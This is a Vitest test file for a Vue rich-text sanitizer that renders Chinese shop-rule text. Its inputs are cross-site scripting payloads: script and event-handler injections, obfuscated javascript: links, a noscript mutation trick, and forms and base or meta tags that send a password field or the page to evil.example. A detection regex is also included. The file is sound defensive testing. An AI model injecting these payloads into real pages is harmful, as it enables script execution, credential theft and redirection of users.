import { describe, expect, it } from 'vitest';
import { mount } from '@vue/test-utils';
import { sanitizeHtml, cleanStyle } from './sanitize';
import RichText from './RichText.vue';

describe('sanitizeHtml', () => {
  it.each([
    ['a script element', '<p>规则</p><script>alert(1)</script>'],
    ['an event attribute', '<img src="/a.png" onerror="alert(1)"><p onclick="alert(1)">规则</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">规则</a>'],
    ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:alert(1)">规则</a>'],
    ['a frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe><object data="x.swf"></object><embed src="x.swf"><frameset></frameset><p>规则</p>'],
    ['an svg with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>'],
    ['a form that posts away', '<form action="https://evil.example"><input name="pwd"><button formaction="https://evil.example">提交</button></form>'],
    ['a style sheet', '<style>body{display:none}</style><p>规则</p>'],
    ['a style that loads or covers', '<p style="background:url(javascript:alert(1));position:fixed;inset:0">规则</p>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">规则</a>'],
    ['mutation through a noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    [
      'page-level tags',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css">',
    ],
    ['names that clobber the page', '<img name="cookie" id="app" src="/a.png"><p class="van-overlay">规则</p>'],
  ])('removes %s', (_name, attack) => {
    const out = sanitizeHtml(attack);
    expect(out).not.toMatch(
      /<(script|iframe|frame|object|embed|form|input|button|style|svg|base|meta|link)|\s(on\w+|id|name|class|action|formaction|srcdoc)=|javascript:|data:text|position|url\(/i,
    );
  });

  it('keeps the formatting of a rule text', () => {
    const out = sanitizeHtml(
      '<h3>购买须知</h3><p style="color: #666; text-align: center">一、<strong>有效期</strong>内使用</p><ul><li>不退不换</li></ul><img src="https://cdn.example/a.png" alt="示意">',
    );
    expect(out).toBe(
      '<h3>购买须知</h3><p style="color: #666; text-align: center">一、<strong>有效期</strong>内使用</p><ul><li>不退不换</li></ul><img src="https://cdn.example/a.png" alt="示意">',
    );
  });

  it('opens kept links apart from the app', () => {
    expect(sanitizeHtml('<a href="https://www.example.com/rule">详情</a>')).toBe(
      '<a href="https://www.example.com/rule" target="_blank" rel="noopener noreferrer nofollow">详情</a>',
    );
  });

  it.each([
    ['color: red; position: absolute', 'color: red'],
    ['FONT-SIZE:14px;;background-image:url(x.png)', 'font-size: 14px'],
    ['width: expression(alert(1))', ''],
  ])('cleans the style "%s"', (style, clean) => {
    expect(cleanStyle(style)).toBe(clean);
  });

  it.each([undefined, null, '', 12])('gives nothing for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });
});

describe('RichText', () => {
  it('shows the sanitised markup and follows changes of its content', async () => {
    const w = mount(RichText, { props: { content: '<p>第一条<img src=x onerror="alert(1)"></p>' } });
    expect(w.html()).toContain('<p>第一条<img src="x"></p>');
    await w.setProps({ content: '<b>第二条</b>' });
    expect(w.find('.rich-text').element.innerHTML).toBe('<b>第二条</b>');
  });
});
